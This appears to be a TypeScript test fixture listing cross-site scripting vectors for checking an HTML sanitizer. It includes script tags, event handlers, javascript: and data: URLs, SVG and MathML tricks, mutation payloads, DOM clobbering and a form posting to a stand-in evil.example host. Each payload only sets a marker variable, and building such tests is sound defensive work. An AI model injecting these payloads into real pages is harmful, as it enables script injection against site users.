/**
 * Markup that tries to run script or escape the area it is shown in. Each
 * vector, if it ever ran, would set `window.pwned`; each also carries a word
 * that must stay readable once sanitized.
 */
export const XSS_VECTORS: { name: string; html: string; readable: string }[] = [
  { name: 'script element', html: '<p>alpha</p><script>window.pwned=1</script>', readable: 'alpha' },
  { name: 'script with odd case and spacing', html: '<ScRiPt >window.pwned=2</sCrIpT><p>bravo</p>', readable: 'bravo' },
  { name: 'image error handler', html: '<img src="x:" onerror="window.pwned=3"><p>charlie</p>', readable: 'charlie' },
  { name: 'body load handler', html: '<body onload="window.pwned=4"><p>delta</p></body>', readable: 'delta' },
  { name: 'javascript: link', html: '<a href="javascript:window.pwned=5">echo</a>', readable: 'echo' },
  { name: 'javascript: with entities', html: '<a href="jav&#x09;ascript:window.pwned=6">foxtrot</a>', readable: 'foxtrot' },
  { name: 'data: link to a page', html: '<a href="data:text/html,<script>parent.pwned=7</script>">golf</a>', readable: 'golf' },
  { name: 'data: frame', html: '<iframe src="data:text/html,<script>parent.pwned=8</script>"></iframe><p>hotel</p>', readable: 'hotel' },
  { name: 'srcdoc frame', html: '<iframe srcdoc="<script>parent.pwned=9</script>"></iframe><p>india</p>', readable: 'india' },
  { name: 'SVG with script', html: '<svg><script>window.pwned=10</script><text>juliett</text></svg><p>juliett</p>', readable: 'juliett' },
  { name: 'SVG load handler', html: '<svg onload="window.pwned=11"><circle r="5"/></svg><p>kilo</p>', readable: 'kilo' },
  { name: 'SVG animate to a script address', html: '<svg><a><animate attributeName="href" to="javascript:window.pwned=12"/><text>lima</text></a></svg><p>lima</p>', readable: 'lima' },
  { name: 'MathML link', html: '<math><mtext><a href="javascript:window.pwned=13">mike</a></mtext></math>', readable: 'mike' },
  { name: 'CSS expression', html: '<p style="width: expression(window.pwned=14)">november</p>', readable: 'november' },
  { name: 'style sheet over the app', html: '<style>ion-app{display:none}</style><p>oscar</p>', readable: 'oscar' },
  { name: 'mutation through noscript', html: '<noscript><p title="</noscript><img src=x onerror=window.pwned=15>">papa</p></noscript><p>papa</p>', readable: 'papa' },
  { name: 'mutation through template', html: '<template><script>window.pwned=16</script></template><p>quebec</p>', readable: 'quebec' },
  { name: 'form posting elsewhere', html: '<form action="https://evil.example/"><input name="q" value="romeo"><button>go</button></form><p>romeo</p>', readable: 'romeo' },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=javascript:window.pwned=17"><p>sierra</p>', readable: 'sierra' },
  { name: 'base href', html: '<base href="javascript:window.pwned=18//"><a href="x">tango</a>', readable: 'tango' },
  { name: 'object and embed', html: '<object data="javascript:window.pwned=19"></object><embed src="javascript:window.pwned=20"><p>uniform</p>', readable: 'uniform' },
  { name: 'details toggle handler', html: '<details open ontoggle="window.pwned=21"><summary>victor</summary></details>', readable: 'victor' },
  { name: 'focus handler with autofocus', html: '<input autofocus onfocus="window.pwned=22"><p>whiskey</p>', readable: 'whiskey' },
  { name: 'clobbering a global', html: '<img name="ostrelleDiagnostics" id="ostrelleDiagnostics"><p>xray</p>', readable: 'xray' },
];
